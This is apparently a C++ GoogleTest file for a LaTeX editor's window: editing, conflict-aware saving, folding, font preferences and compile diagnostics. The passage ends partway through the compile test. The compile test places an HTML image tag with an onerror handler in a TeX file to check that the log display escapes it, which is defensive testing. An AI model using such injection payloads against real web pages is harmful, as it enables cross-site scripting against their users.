// The LaTeX editor in the real window, on a real project (a main file with
// \input chapters, a bibliography, an error where a test puts one) compiled
// by the machine's TeX: opening and typing, saving against changes on disk,
// compiling with diagnostics and the log, SyncTeX both ways, proposals,
// share mode and snapshots, word count, export, and the browser compile
// against a stub engine served from loopback. Each test saves screenshots
// of its main states beside the program.

#include <gtest/gtest.h>

#include <iostream>
#include <map>
#include <memory>
#include <mutex>
#include <thread>

#include "platform/process/process.h"
#include "shell_env/shell_env.h"
#include "state/state.h"
#include "support/loopback_server.h"
#include "support/test_support.h"
#include "window/harness.h"
#include "window/page.h"

namespace {

using json = nlohmann::json;
using test_support::TempDir;
namespace fs = std::filesystem;

// Page helpers; they wait until the workbench and the editor area exist.
constexpr const char* kHelpers = R"JS(
  await until(() => window.__VLX_WORKBENCH__ && window.__VLX_LATEX__);
  const wb = window.__VLX_WORKBENCH__;
  const ed = () => window.__VLX_LATEX__.editor();
  const pill = () => ($('statusPill').firstChild ? $('statusPill').firstChild.textContent : '');
  const tool = (name, args) => window.__HOST__.core.invoke('dispatch_tool', {name, arguments: args});
  // A key press as the keyboard makes it (the editor reads keyCode for shifted letters).
  const key = (init, target = document.querySelector('.cm-content')) => {
    const e = new KeyboardEvent('keydown', {bubbles: true, cancelable: true, ...init});
    if (init.keyCode) Object.defineProperty(e, 'keyCode', {value: init.keyCode});
    target.dispatchEvent(e);
    return e.defaultPrevented;
  };
  const saveKey = () => key({key: 'S', code: 'KeyS', keyCode: 83, ctrlKey: true, shiftKey: true});
  const opened = () => until(() => window.__VLX_PDF_LOADED__ && wb.state.editor.relPath && ed() && ed().getText());
  const problems = () => [...$('compileLogBody').querySelectorAll('.log-item')].map((b) => b.textContent);
  // Starts a compile and waits for its result (a script may run 30 s at most).
  const compiled = async (start) => {
    const before = wb.state.editor.lastCompile;
    start();
    await until(() => wb.state.editor.lastCompile !== before && !wb.state.editor.compiling, 25000);
    await idle();
  };
)JS";

/// Runs a helper program to its end, within a bound.
common::Result<platform::process::Output> run_for(const platform::process::Command& cmd, int seconds) {
    // The bound is handed to the process layer as a timeout, so a TeX run or an xdotool search
    // that hangs cannot hold up the whole test run. Callers choose it by the work: 120 s for a
    // latexmk build, 60 s for one pdflatex run, 20 or 30 s for small tools. The result comes back
    // unjudged; a caller that needs success has to test ok() itself.
    platform::process::RunOptions options;
    options.timeout = std::chrono::seconds(seconds);
    return platform::process::run(cmd, options);
}

/// The project: a main file with two chapters and a bibliography, compiled
/// once with SyncTeX so the page starts on its PDF.
struct Project {
    // Tests write into this folder directly, before the window opens and while it runs. A Project
    // is declared before the Editor in each test, so the Editor is destroyed first and the program
    // is not left working on a deleted folder. Keep that order in new tests.
    TempDir dir;
    // Pass false for a project that must start without a PDF. Scripts that begin with opened()
    // wait for a loaded PDF, so with false they need some other PDF to be there, as the test with
    // the good/ and bad/ folders arranges.
    explicit Project(bool compile = true) {
        // Tests address these lines by number, so inserting one here shifts their results. The
        // ones in use are 4 (\begin{document}), 5 (the section), 6 (its label) and 7 (the
        // citation). The twelve lines end in a newline, which the editor shows as an empty
        // thirteenth line; the folding test counts 13 for that reason.
        test_support::write_file(dir / "main.tex",
                                 "\\documentclass{article}\n"
                                 "\\usepackage{amsmath}\n"
                                 "\\newtheorem{theorem}{Theorem}\n"
                                 "\\begin{document}\n"
                                 "\\section{Introduction}\n"
                                 "\\label{sec:intro}\n"
                                 "We cite \\cite{knuth84} here.\n"
                                 "\\input{chapters/one}\n"
                                 "\\input{chapters/two}\n"
                                 "\\bibliographystyle{plain}\n"
                                 "\\bibliography{refs}\n"
                                 "\\end{document}\n");
        // Also used by line number: 3 is the sentence that SyncTeX and the text match look for, 4
        // opens the theorem that the outline lists, 5 is where forward sync starts, and 6 is where
        // the outline test adds a heading. The escaped percent sign keeps the rest of the sentence
        // from being a TeX comment.
        test_support::write_file(dir / "chapters/one.tex",
                                 "\\section{First chapter}\n"
                                 "\\label{sec:one}\n"
                                 "Some text for the first chapter, with 50\\% of the words.\n"
                                 "\\begin{theorem}[Main]\n"
                                 "Every line counts.\n"
                                 "\\end{theorem}\n");
        // This chapter refers to a label in the other chapter and defines none of its own. With
        // this file open, a label list holding both sec:intro and sec:one must therefore come from
        // the whole project.
        test_support::write_file(dir / "chapters/two.tex",
                                 "\\section{Second chapter}\n"
                                 "See Section~\\ref{sec:one}.\n"
                                 "\\subsection{Details}\n"
                                 "More words here.\n");
        test_support::write_file(dir / "refs.bib",
                                 "@book{knuth84,\n  author = {Donald E. Knuth},\n  title = {The TeXbook},\n"
                                 "  publisher = {Addison-Wesley},\n  year = {1984}\n}\n");
        // The outcome of this build is dropped on purpose of no check here: if it leaves no
        // main.pdf, the first opened() in the test is what times out. It uses the test's own PATH,
        // so even the test that hides TeX from the program starts with a PDF.
        if (compile) {
            auto cmd = shell_env::command_with_path("latexmk");
            // -synctex=1 leaves main.synctex.gz beside the PDF, which the jumps between page and
            // source read and which one test deletes to force the text match. nonstopmode keeps
            // TeX from stopping at an error to wait for a reply that no one would type.
            cmd.args = {"-pdf", "-synctex=1", "-interaction=nonstopmode", "main.tex"};
            // The file name is given without a folder, and \input paths are relative, so the build
            // has to run inside the project. That also puts main.pdf next to main.tex, where the
            // tests look for it.
            cmd.cwd = dir.path();
            cmd.out = platform::process::Stdio::Null;
            cmd.err = platform::process::Stdio::Null;
            (void)run_for(cmd, 120);
        }
    }
    std::string path() const { return state::path_to_string(dir.path()); }
};

/// One program in one window, opened on the project's folder.
class Editor : public window_test::Window {
public:
    // The order in this constructor matters. The state file naming the workspace folder is written
    // first, then the test's own seeding runs, and the program starts last, so it finds both at
    // launch. Anything written into the data folder after start() would come too late for what is
    // read at startup.
    explicit Editor(const Project& project, const std::map<std::string, std::string>& env = {},
                    const std::function<void(const fs::path&)>& seed_data = {})
        : Window(kHelpers, "latex") {
        (void)state::write_json_atomic(data() / "state.json", json{{"last_workspace_folder", project.path()}});
        // Running after the default state file, the callback can replace it as well as add to it.
        // One test writes an empty object over state.json to start without a folder; another adds
        // collab_config.json to point the browser compile at its own server.
        if (seed_data) seed_data(data());
        start(env);
    }
    const window_test::Display& screen() const { return display(); }
};

// The variadic part lets a braced environment map or a lambda with commas pass through: the
// preprocessor splits them at the commas and __VA_ARGS__ joins them again. The macro expands to a
// declaration and an assertion that returns from the enclosing function on failure, so it belongs
// directly in a test body, not behind an if without braces.
#define OPEN(editor, ...)       \
    Editor editor{__VA_ARGS__}; \
    ASSERT_TRUE(editor.ok()) << editor.error()


// The four scripts work on one page in turn: the open file, unsaved text and banners carry over
// from one to the next, while names declared inside a script do not, as each is the body of its
// own function. The disk writes between them play the other writer, so their place in the sequence
// is part of the test.
TEST(LatexEditor, opens_project_files_completes_and_saves_against_changes_on_disk) {
    Project project;
    OPEN(editor, project);
    const auto a = editor.run(R"JS(
      await opened();
      const select = [...$('texFileSelect').options].map((o) => o.textContent);
      ed().setCursor(7, 100);
      ed().focus();
      ed().typeText('\n\\ref{');
      await until(() => document.querySelector('.cm-tooltip-autocomplete li'), 3000);
      const labels = [...document.querySelectorAll('.cm-tooltip-autocomplete li')].map((li) => li.textContent);
      ed().typeText('sec:one}');
      key({key: 'Escape'});
      const dirty = {flag: wb.state.editor.dirty, option: $('texFileSelect').selectedOptions[0].textContent};
      saveKey();
      await until(() => !wb.state.editor.dirty, 5000);
      const saved = {status: pill(), dirty: wb.state.editor.dirty, disk: (await tool('read_tex_file', {path: wb.state.path, relPath: 'main.tex'})).structuredContent.content.includes('\\ref{sec:one}')};
      // The file select opens another file.
      $('texFileSelect').value = 'chapters/two.tex';
      $('texFileSelect').dispatchEvent(new Event('change', {bubbles: true}));
      await until(() => wb.state.editor.relPath === 'chapters/two.tex');
      // The other file's text replaced the old one without an undo step.
      const shown = ed().getText();
      key({key: 'z', code: 'KeyZ', keyCode: 90, ctrlKey: true});
      await frame();
      const undone = ed().getText() === shown;
      return {select, labels, dirty, saved, undone, label: $('codePaneFileLabel').textContent, text: ed().getText().split('\n')[0],
              bib: wb.state.editor.bibKeys, projectLabels: wb.state.editor.projectLabels};
    )JS");
    // The select shows bare file names with a star on the main file, though each option's value
    // holds the path within the project; that is why the script chooses the second chapter with
    // chapters/two.tex.
    EXPECT_EQ(a["select"], (json{"main.tex ★", "one.tex", "two.tex", "refs.bib"}));
    // The text of a completion row is its label followed by its kind with nothing between them, so
    // "sec:intro" and "label" read as sec:introlabel.
    EXPECT_EQ(a["labels"], (json{"sec:introlabel", "sec:onelabel"}));
    EXPECT_EQ(a["dirty"]["flag"], true);
    // The second mark stands for unsaved edits and is added after the star, so both can show at
    // once on the main file.
    EXPECT_EQ(a["dirty"]["option"], "main.tex ★ ●");
    EXPECT_EQ(a["saved"]["status"], "Saved main.tex");
    EXPECT_EQ(a["saved"]["disk"], true);
    // Undo right after a switch must leave the newly opened text alone. If opening a file were an
    // undoable step, Ctrl+Z would put main.tex's text into the buffer of chapters/two.tex, and the
    // next save would write it there.
    EXPECT_EQ(a["undone"], true);
    EXPECT_EQ(a["label"], "chapters/two.tex");
    EXPECT_EQ(a["text"], "\\section{Second chapter}");
    EXPECT_EQ(a["bib"], (json{"knuth84"}));
    // Both labels appear although the open chapter defines neither, so completion can offer labels
    // from other files of the project.
    EXPECT_EQ(a["projectLabels"], (json{"sec:intro", "sec:one"}));
    editor.shot("editor");

    // Another writer changes the file: an unchanged editor follows it; with
    // unsaved edits the save reports the conflict and the banner offers both ways.
    test_support::write_file(project.dir / "chapters/two.tex", "\\section{Second chapter}\nAn agent wrote this.\n");
    // The first wait gives the page up to 8 s to notice the write by itself. The typing then
    // leaves the editor with unsaved text before the next outside write; without it that write
    // would simply be followed again instead of causing a conflict.
    const auto b = editor.run(R"JS(
      await until(() => ed().getText().includes('An agent wrote this.'), 8000);
      const followed = pill();
      ed().setCursor(2, 100);
      ed().typeText(' Mine.');
      await until(() => wb.state.editor.dirty);
      await idle();
      return {followed};
    )JS");
    EXPECT_EQ(b["followed"], "Synced chapters/two.tex from disk");
    // This second write meets an editor that holds " Mine." unsaved. The page now has two versions
    // of the file and may not choose between them without asking.
    test_support::write_file(project.dir / "chapters/two.tex", "\\section{Second chapter}\nThe agent again.\n");
    // The script walks through the ways out of a conflict. Dismissing the banner and saving brings
    // a question, and Cancel must keep the edits. Reload Disk asks through the browser's own
    // confirm, which is replaced because no one could answer it here. Then a forced write through
    // the tool changes the disk behind new typing, and the save that follows must stop with a
    // banner rather than overwrite.
    const auto c = editor.run(R"JS(
      await until(() => $('diskChangeBanner').classList.contains('visible'), 8000);
      const watcherBanner = ed().getText().includes('Mine.');
      $('btnDismissDiskBanner').click();
      saveKey();
      await until(() => $('ksDialogModal').classList.contains('visible') || /Conflict/.test(pill()), 5000);
      const asked = {dialog: $('ksDialogModal').classList.contains('visible'), message: $('ksDialogMsg').textContent};
      $('ksDialogCancel').click();
      await until(() => !$('ksDialogModal').classList.contains('visible'));
      await idle();
      const declined = {dirty: wb.state.editor.dirty, banner: $('diskChangeBanner').classList.contains('visible')};
      // Reload Disk asks first, then takes the disk text.
      window.confirm = () => true;
      $('btnReloadDiskTex').click();
      await until(() => ed().getText().includes('The agent again.'), 5000);
      const reloaded = {dirty: wb.state.editor.dirty, mine: ed().getText().includes('Mine.')};
      // Typing, then a conflicting change, then Keep Mine: the next save overwrites once confirmed.
      ed().setCursor(2, 100);
      ed().typeText(' Kept.');
      await tool('write_tex_file', {path: wb.state.path, relPath: 'chapters/two.tex', content: 'theirs\n', author: 'agent', force: true});
      saveKey();
      await until(() => $('diskChangeBanner').classList.contains('visible'), 5000);
      const conflict = {status: pill(), banner: true};
      return {watcherBanner, asked, declined, reloaded, conflict};
    )JS");
    // Despite its key, this value says that the editor still held "Mine." once the banner was up:
    // the watcher announced the change without replacing unsaved text.
    EXPECT_EQ(c["watcherBanner"], true);
    EXPECT_EQ(c["asked"]["dialog"], true);
    EXPECT_EQ(c["asked"]["message"], "The file changed on disk. Overwrite it with your edits?");
    // Declining the overwrite is not a discard. The edits stay unsaved in the editor, so the user
    // can still reload, save again or copy them out.
    EXPECT_EQ(c["declined"]["dirty"], true);
    EXPECT_EQ(c["reloaded"]["dirty"], false);
    EXPECT_EQ(c["reloaded"]["mine"], false);
    // The first save to run into the changed file reports the conflict and raises the banner. It
    // takes a dismissal and another save before the overwrite question appears, which the next
    // script does.
    EXPECT_EQ(c["conflict"]["status"], "Conflict: file changed on disk");
    editor.shot("conflict");
    // With the banner dismissed, the same key now leads to the question, and OK writes the
    // editor's text. Waiting for the dirty flag to clear makes sure the write has been answered
    // before the test reads the file.
    const auto d = editor.run(R"JS(
      $('btnDismissDiskBanner').click();
      saveKey();
      await until(() => $('ksDialogModal').classList.contains('visible'), 5000);
      $('ksDialogOk').click();
      await until(() => !wb.state.editor.dirty, 5000);
      return {status: pill(), banner: $('diskChangeBanner').classList.contains('visible')};
    )JS");
    EXPECT_EQ(d["status"], "Saved chapters/two.tex");
    EXPECT_EQ(d["banner"], false);
    // The disk held "theirs" until now, so finding "Kept." proves that the confirmed save really
    // replaced the other writer's text and that the status line did not merely claim it.
    EXPECT_NE(test_support::read_file(project.dir / "chapters/two.tex").find("Kept."), std::string::npos);
}

// Keys are dispatched as synthetic events with code and keyCode set, since the editor's key
// handling reads them. Font size, the closing of environments and the search panel are tried on
// one unsaved buffer, which the second script then throws away before it creates a file.
TEST(LatexEditor, keys_preferences_automatic_end_search_and_a_new_file) {
    Project project;
    OPEN(editor, project);
    // The number of save calls is read before the key press, because the preferences are written a
    // moment later: waiting for the number to grow shows that this change was sent, and idle()
    // that it was answered. Reading the stored value sooner could return the old size. The slider
    // is then set to its top value to test a step beyond it.
    const auto a = editor.run(R"JS(
      await until(() => wb.state.editor.relPath && ed() && ed().getText() && wb.state.editor.prefsLoaded);
      const host = $('cmHost');
      const size = () => host.style.getPropertyValue('--editor-font-size');
      // The stored defaults are taken over once: 13 px, the default stack, line height 1.55.
      const stored = {size: size(), lineHeight: host.style.getPropertyValue('--editor-line-height'),
                      heightSelect: $('editorLineHeightSelect').value, family: $('editorFontSelect').value};
      ed().focus();
      const plus = () => key({key: '=', code: 'Equal', keyCode: 187, ctrlKey: true});
      const saves = calls('save_editor_prefs');
      const handled = plus();
      const stepped = {size: size(), status: pill(), handled};
      // The preferences are saved a moment after the last change.
      await until(() => calls('save_editor_prefs') > saves);
      await idle();
      const saved = (await tool('get_workspace_state', {path: wb.state.path})).structuredContent.editorPrefs.fontSize;
      $('fontSizeRange').value = '28';
      $('fontSizeRange').dispatchEvent(new Event('input', {bubbles: true}));
      plus();
      const atMax = {size: size(), status: pill()};
      key({key: '0', code: 'Digit0', keyCode: 48, ctrlKey: true});
      const reset = {size: size(), status: pill(), label: $('fontSizeLabel').textContent};

      // Enter after a lone \begin closes it; with the \end already below it does not.
      const lines = () => ed().getText().split('\n');
      ed().setCursor(6, 100);
      ed().typeText('\n  \\begin{proof}');
      key({key: 'Enter', code: 'Enter', keyCode: 13});
      ed().typeText('Done.');
      const closed = {lines: lines().slice(6, 9), cursor: ed().cursor()};
      ed().setCursor(9, 100);
      ed().typeText('\n\\begin{quote}\n\\end{quote}');
      ed().setCursor(10, 100);
      key({key: 'Enter', code: 'Enter', keyCode: 13});
      const ends = lines().filter((l) => l.includes('\\end{quote}')).length;

      // Ctrl+H opens the search with the replace field focused.
      key({key: 'h', code: 'KeyH', keyCode: 72, ctrlKey: true});
      await frame();
      const search = {panel: !!document.querySelector('.cm-search'), focused: document.activeElement && document.activeElement.name};
      return {stored, stepped, saved, atMax, reset, closed, ends, search};
    )JS");
    // The style applied to the editor and the value shown in the line-height select are checked
    // apart, as they differ here: the text uses 1.55 while the select stands at 1.58.
    EXPECT_EQ(a["stored"], (json{{"size", "13px"}, {"lineHeight", "1.55"}, {"heightSelect", "1.58"}, {"family", "default-mono"}}));
    // One press takes 13 px to 14 px. "handled" is the event's defaultPrevented flag: the editor
    // claims Ctrl+= for itself, so the web view's own zoom does not act on it too.
    EXPECT_EQ(a["stepped"], (json{{"size", "14px"}, {"status", "Font 14px"}, {"handled", true}}));
    EXPECT_EQ(a["saved"], 14);
    EXPECT_EQ(a["atMax"]["size"], "28px");
    // At the top of the range a further step leaves the size at 28 px, and the status must not
    // announce a size that was not applied.
    EXPECT_NE(a["atMax"]["status"], "Font 29px");
    // Ctrl+0 goes to 14 px, not to the 13 px that the stored defaults gave at the start, so a
    // reset does not mean a return to the first state.
    EXPECT_EQ(a["reset"], (json{{"size", "14px"}, {"status", "Font 14px"}, {"label", "14px"}}));
    EXPECT_EQ(a["closed"]["lines"], (json{"  \\begin{proof}", "    Done.", "  \\end{proof}"}));
    // The cursor is left inside the environment after the typed word: four spaces and "Done." make
    // 9 characters, and columns count from 1, which gives column 10.
    EXPECT_EQ(a["closed"]["cursor"], (json{{"line", 8}, {"column", 10}}));
    // The quote environment was typed complete before Enter was pressed after its \begin. A second
    // \end{quote} would leave the document unbalanced, so the count has to stay at 1.
    EXPECT_EQ(a["ends"], 1);
    EXPECT_EQ(a["search"], (json{{"panel", true}, {"focused", "replace"}}));

    // A new file typed with backslashes lands at its slashed path and opens.
    const auto b = editor.run(R"JS(
      await wb.features.call('openTexFile', 'main.tex', {forceReload: true, discardChanges: true});
      $('btnNewTexFile').click();
      await until(() => $('newTexModal').classList.contains('visible'), 3000);
      await until(() => document.activeElement === $('newTexPathInput'), 3000);
      const focused = document.activeElement === $('newTexPathInput');
      $('newTexPathInput').value = '\\sections\\intro.tex';
      $('newTexForm').requestSubmit();
      await until(() => wb.state.editor.relPath === 'sections/intro.tex', 5000);
      return {focused, status: pill(), text: ed().getText(), open: $('newTexModal').classList.contains('visible'),
              listed: [...$('texFileSelect').options].some((o) => o.value === 'sections/intro.tex')};
    )JS");
    // The script waits for the focus because the dialog moves it after opening. It then submits
    // the form the way Enter in the field would, with the path given in backslashes and with a
    // leading one.
    EXPECT_EQ(b["focused"], true);
    EXPECT_EQ(b["status"], "Created sections/intro.tex");
    EXPECT_EQ(b["text"], "% New LaTeX file\n");
    // The dialog closes by itself on success, and the new file is both opened and added to the
    // file select. The path it gets has forward slashes and no leading one, so it stays inside the
    // project.
    EXPECT_EQ(b["open"], false);
    EXPECT_EQ(b["listed"], true);
    EXPECT_EQ(test_support::read_file(project.dir / "sections/intro.tex"), "% New LaTeX file\n");
    // The proof environment typed earlier lived only in the editor. Reopening main.tex with
    // discardChanges dropped it, and creating another file afterwards must not have saved it by
    // the way.
    EXPECT_EQ(test_support::read_file(project.dir / "main.tex").find("proof"), std::string::npos);
}

// Folded lines are counted through the rendered .cm-line elements. That works because the project
// file is short enough to be drawn whole; in a long file the editor would render just the part
// near the view.
TEST(LatexEditor, folds_sections_and_environments_from_the_gutter_and_the_keys) {
    Project project;
    OPEN(editor, project);
    // Gutter elements and text lines are separate elements with no link between them, so a fold
    // marker is matched to its line by the same top edge within 2 px. Hidden gutter elements are
    // skipped, as they belong to no line. The click goes to the span inside, where the marker is
    // drawn.
    const auto a = editor.run(R"JS(
      await opened();
      await wb.features.call('openTexFile', 'main.tex', {discardChanges: true});
      await frame();
      const shown = () => [...document.querySelectorAll('.cm-content .cm-line')].map((l) => l.textContent);
      const placeholders = () => document.querySelectorAll('.cm-foldPlaceholder').length;
      // The fold marker beside a line, found by its height in the gutter.
      const marker = (line) => {
        const top = document.querySelectorAll('.cm-content .cm-line')[line - 1].getBoundingClientRect().top;
        return [...document.querySelectorAll('.cm-foldGutter .cm-gutterElement')]
          .find((g) => g.style.visibility !== 'hidden' && Math.abs(g.getBoundingClientRect().top - top) < 2 && g.querySelector('span'));
      };
      const markers = [...document.querySelectorAll('.cm-foldGutter .cm-gutterElement')]
        .filter((g) => g.style.visibility !== 'hidden' && g.querySelector('span')).length;
      // The section: from its heading to the line before \end{document}.
      marker(5).querySelector('span').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true}));
      await frame();
      const section = {lines: shown(), placeholders: placeholders()};
      return {markers, section};
    )JS");
    // \begin{document} and \section{Introduction} fold; the bibliography lines do not.
    EXPECT_EQ(a["markers"], 2);
    // One fold leaves one placeholder; more would mean that the click had folded nested parts too.
    EXPECT_EQ(a["section"]["placeholders"], 1);
    ASSERT_EQ(a["section"]["lines"].size(), 7u) << a.dump();
    // rfind with position 0 can match only at the start, so a result of 0 means "begins with". The
    // exact text cannot be compared because the heading's line now also holds the fold's
    // placeholder.
    EXPECT_EQ(a["section"]["lines"][4].get<std::string>().rfind("\\section{Introduction}", 0), 0u) << a.dump();
    EXPECT_EQ(a["section"]["lines"][5], "\\end{document}");
    editor.shot("folded-section");

    // This script goes on from the folded state left above. It reopens that fold by its
    // placeholder, folds and unfolds at the cursor by keys, and then edits before using the
    // fold-all keys, so folding is also tested on text that has just changed.
    const auto b = editor.run(R"JS(
      const shown = () => [...document.querySelectorAll('.cm-content .cm-line')].map((l) => l.textContent);
      // Clicking the placeholder opens the fold again.
      document.querySelector('.cm-foldPlaceholder').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true}));
      await frame();
      const reopened = shown().length;
      // Keys: the environment at the cursor folds to its \end and opens again.
      ed().setCursor(4, 3);
      ed().focus();
      const fold = key({key: '{', code: 'BracketLeft', keyCode: 219, ctrlKey: true, shiftKey: true});
      await frame();
      const folded = {handled: fold, lines: shown()};
      key({key: '}', code: 'BracketRight', keyCode: 221, ctrlKey: true, shiftKey: true});
      await frame();
      const unfolded = shown().length;
      // After an edit, fold all closes the outermost fold, the document
      // environment, and unfold all opens everything.
      ed().setCursor(6, 100);
      ed().typeText('\n\\subsection{Inner}\nInner text.');
      key({key: '[', code: 'BracketLeft', keyCode: 219, ctrlKey: true, altKey: true});
      await frame();
      const all = shown();
      key({key: ']', code: 'BracketRight', keyCode: 221, ctrlKey: true, altKey: true});
      await frame();
      return {reopened, folded, unfolded, all, afterAll: shown().length, dirty: wb.state.editor.dirty};
    )JS");
    // Twelve lines of text and the empty one after the last newline.
    EXPECT_EQ(b["reopened"], 13);
    EXPECT_EQ(b["folded"]["handled"], true);
    EXPECT_EQ(b["folded"]["lines"].size(), 5u) << b.dump();
    EXPECT_EQ(b["folded"]["lines"][4], "");
    EXPECT_EQ(b["folded"]["lines"][3].get<std::string>().rfind("\\begin{document}", 0), 0u) << b.dump();
    EXPECT_EQ(b["unfolded"], 13);
    // Fold all closes the outermost fold, the document environment.
    EXPECT_EQ(b["all"].size(), 5u) << b.dump();
    EXPECT_EQ(b["afterAll"], 15);
    // Folding is a view of the text, not an edit: only the typing made it dirty.
    EXPECT_EQ(b["dirty"], true);
}

// The preferences are followed along their whole way: from the control to the computed style, from
// there to the stored state, and after a reload back into both the style and the controls. A break
// at one of these points shows up as a different failed check.
TEST(LatexEditor, ctrl_wheel_and_the_settings_controls_restyle_the_editor_and_persist_across_a_reload) {
    Project project;
    OPEN(editor, project);
    // A wheel turn over the text and one over the gutter are both tried, and the returned flag
    // tells whether the editor kept the event from the page. For the settings, a custom font is
    // reported by an input event and the selects by a change event, so the small helper picks the
    // event to match. The save counter is read just before the last change.
    const auto a = editor.run(R"JS(
      await until(() => wb.state.editor.relPath && ed() && ed().getText() && wb.state.editor.prefsLoaded);
      await frame();
      const content = () => getComputedStyle(document.querySelector('.cm-content'));
      const gutter = () => getComputedStyle(document.querySelector('.cm-gutters'));
      const wheel = (target, deltaY, ctrlKey) => {
        const e = new WheelEvent('wheel', {bubbles: true, cancelable: true, deltaY, ctrlKey});
        target.dispatchEvent(e);
        return e.defaultPrevented;
      };
      const start = content().fontSize;
      const line = document.querySelector('.cm-content .cm-line');
      const up = wheel(line, -100, true);
      const larger = {size: content().fontSize, gutter: gutter().fontSize, prevented: up, status: pill()};
      wheel(line, 100, true);
      wheel(document.querySelector('.cm-gutters'), 40, true);
      const smaller = {size: content().fontSize, status: pill()};
      // Without Ctrl the wheel is the page's own scrolling.
      const plain = wheel(line, 100, false);

      $('btnAppSettings').click();
      $('tabSetAppearance').click();
      const set = (id, value) => {
        $(id).value = value;
        $(id).dispatchEvent(new Event(id === 'editorCustomFontInput' ? 'input' : 'change', {bubbles: true}));
      };
      set('editorLineHeightSelect', '1.8');
      set('editorFontSelect', 'courier');
      const courier = content().fontFamily;
      set('editorFontSelect', 'custom');
      await until(() => document.activeElement === $('editorCustomFontInput'), 3000);
      const customFocused = document.activeElement === $('editorCustomFontInput');
      set('editorCustomFontInput', '"Fira Code";');
      const saves = calls('save_editor_prefs');
      $('editorWrapCheck').checked = false;
      $('editorWrapCheck').dispatchEvent(new Event('change', {bubbles: true}));
      await frame();
      const styled = {lineHeight: content().lineHeight, family: content().fontFamily, courier, customFocused,
                      row: $('customFontRow').style.display, wrapping: document.querySelector('.cm-content').classList.contains('cm-lineWrapping')};
      await until(() => calls('save_editor_prefs') > saves);
      await idle();
      const stored = (await tool('get_workspace_state', {path: wb.state.path})).structuredContent.editorPrefs;
      return {start, larger, smaller, plain, styled, stored};
    )JS");
    EXPECT_EQ(a["start"], "13px");
    // The gutter follows the text's size; if it did not, the line numbers would drift away from
    // their lines.
    EXPECT_EQ(a["larger"], (json{{"size", "14px"}, {"gutter", "14px"}, {"prevented", true}, {"status", "Font 14px"}}));
    // From 14 px, a turn of 100 and one of 40 each take off one step, giving 13 and then 12. The
    // direction counts, not the distance.
    EXPECT_EQ(a["smaller"], (json{{"size", "12px"}, {"status", "Font 12px"}}));
    // Without Ctrl the event must not be prevented, or the editor could no longer be scrolled with
    // the wheel.
    EXPECT_EQ(a["plain"], false);
    // 1.8 times the 12 px left by the wheel turns. The computed value also shows that the two
    // settings act together.
    EXPECT_EQ(a["styled"]["lineHeight"], "21.6px");
    // Just the start of the family list is compared, which leaves the fallback fonts after it free
    // to change.
    EXPECT_EQ(a["styled"]["courier"].get<std::string>().rfind("\"Courier New\", Courier", 0), 0u) << a.dump();
    // The field was given quotes and a semicolon around the name. The style holds one correctly
    // quoted name followed by a fallback font, so the extra characters did not break the list.
    EXPECT_EQ(a["styled"]["family"].get<std::string>().rfind("\"Fira Code\", \"DejaVu Sans Mono\"", 0), 0u) << a.dump();
    EXPECT_EQ(a["styled"]["customFocused"], true);
    // The row with the custom font's field appears when "custom" is chosen, and the focus moves
    // into it so the name can be typed at once.
    EXPECT_EQ(a["styled"]["row"], "flex");
    EXPECT_EQ(a["styled"]["wrapping"], false);
    // The back end keeps the name without the characters that could leave the CSS value.
    EXPECT_EQ(a["stored"], (json{{"fontSize", 12}, {"fontFamily", "custom"}, {"customFont", "Fira Code"},
                                 {"lineHeight", 1.8}, {"lineWrap", false}}));
    editor.shot("editor-preferences");

    // A TeX on PATH: the environment row says which programs it found and offers no install.
    const auto b = editor.run(R"JS(
      $('tabSetReading').click();
      await until(() => /detected/.test($('texEnvStatus').textContent), 8000);
      return {status: $('texEnvStatus').textContent, button: $('btnInstallTinyTex').style.display};
    )JS");
    // This test needs a machine where the four programs are on PATH, since the text lists what was
    // found. The test of the TinyTeX install sets up the opposite case.
    EXPECT_EQ(b["status"], "Local compiler detected ✓ (pdflatex / xelatex / lualatex / latexmk)");
    EXPECT_EQ(b["button"], "none");
    editor.shot("tex-found");

    // The reload drops everything the page kept in memory, so the values checked below have to
    // come from what was stored.
    editor.reload();
    // Waiting for prefsLoaded matters: the editor has its text before the preferences arrive, and
    // a style read in between would show the defaults.
    const auto c = editor.run(R"JS(
      await until(() => wb.state.editor.relPath && ed() && ed().getText() && wb.state.editor.prefsLoaded);
      await frame();
      const content = getComputedStyle(document.querySelector('.cm-content'));
      $('btnAppSettings').click();
      $('tabSetAppearance').click();
      const controls = {label: $('fontSizeLabel').textContent, range: $('fontSizeRange').value, font: $('editorFontSelect').value,
                        custom: $('editorCustomFontInput').value, lineHeight: $('editorLineHeightSelect').value, wrap: $('editorWrapCheck').checked};
      $('btnCloseAppSettings').click();
      return {size: content.fontSize, lineHeight: content.lineHeight, family: content.fontFamily.split(',')[0],
              wrapping: document.querySelector('.cm-content').classList.contains('cm-lineWrapping'),
              controls};
    )JS");
    EXPECT_EQ(c["size"], "12px");
    EXPECT_EQ(c["lineHeight"], "21.6px");
    EXPECT_EQ(c["family"], "\"Fira Code\"");
    EXPECT_EQ(c["wrapping"], false);
    // The controls are read as well as the style. If they still showed defaults, the next change
    // in the settings could save those over the user's values. The font field shows the cleaned
    // name, without the quotes and the semicolon that were typed.
    EXPECT_EQ(c["controls"], (json{{"label", "12px"}, {"range", "12"}, {"font", "custom"}, {"custom", "Fira Code"},
                                   {"lineHeight", "1.8"}, {"wrap", false}}));
    editor.shot("editor-preferences-reloaded");
}

// The project was built before its second chapter is replaced, so the page opens on a good PDF and
// the first failing compile is the one that the test starts. The argument of the unknown command
// contains an HTML image whose error handler would mark the page, which turns the log display into
// a test of escaping too.
TEST(LatexEditor, compiles_with_diagnostics_and_the_log_and_opens_a_problem_at_its_line) {
    Project project;
    test_support::write_file(project.dir / "chapters/two.tex",
                             "\\section{Second chapter}\nMore words here.\n\\undefinedcommandxyz{<img src=x onerror=\"document.body.dataset.hacked=1\">}\n");
    OPEN(editor, project);
    // The timer of 30 ms reads the button while the compile is under way; after compiled()
    // returns, the label has changed again. problems() joins the text of each entry, so the
    // severity, the place, the message and the source excerpt run together in the expected
    // strings.
    const auto a = editor.run(R"JS(
      await opened();
      let during = null;
      await compiled(() => {
        $('btnCompile').click();
        setTimeout(() => { during = {label: $('btnCompile').textContent.trim(), disabled: $('btnCompile').disabled}; }, 30);
      });
      const badge = $('btnToggleLogs').querySelector('.log-badge');
      return {during, label: $('btnCompile').textContent.trim(), status: pill(), drawer: $('compileLogDrawer').classList.contains('visible'),
              tab: $('tabLogProblems').textContent, summary: $('compileSummaryText').textContent, badge: badge.textContent,
